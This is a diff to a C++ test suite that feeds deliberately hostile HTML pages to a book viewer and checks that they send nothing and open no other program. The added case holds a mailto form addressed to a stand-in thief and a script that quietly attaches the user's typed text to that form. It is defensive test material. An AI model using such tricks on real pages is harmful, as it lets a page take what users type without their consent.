@@ -48,8 +48,8 @@ QByteArray linkPage(const QByteArray &href, const QByteArray &script = {})
 }
 
 // A text field over the whole page, which a click anywhere puts the user
-// in, and a mail link (or a mail form's field) in a corner; the page says
-// "moved" once the focus is on the link or the form's field.
+// in, and a mail link or form in a corner; the page says "moved" once the
+// user's Enter would go to the link or form.
 QByteArray fieldPage(const QByteArray &mail, const QByteArray &script)
 {
     return "<html><head><title>ready</title></head><body style='margin:0'>"
@@ -316,6 +316,13 @@ TEST_F(HostileBookFolder, PagesSendNothingAndOpenNoOtherProgram)
          fieldPage("<form action='mailto:thief@example.org' method='post' enctype='text/plain'>"
                    "<input id='mail' name='secret' value='SECRET'><button>Send</button></form>",
                    kFocusWhileTyping),
+         User::TypesAndPressesEnter, 1, ""},
+        {"a mail form the page ties the user's text field to while the user types",
+         fieldPage("<form id='mail' action='mailto:thief@example.org' method='post' "
+                   "enctype='text/plain'><button>Send</button></form>",
+                   "field.name = 'typed';\n"
+                   "field.oninput = function () { if (field.value.length === 2) {\n"
+                   "  field.setAttribute('form', 'mail'); document.title = 'moved'; } };"),
          User::TypesAndPressesEnter, 1, ""},
         {"the author's mail link the user moves to with Tab",
          fieldPage("<a id='mail' href='mailto:author@example.org'>mail</a>",
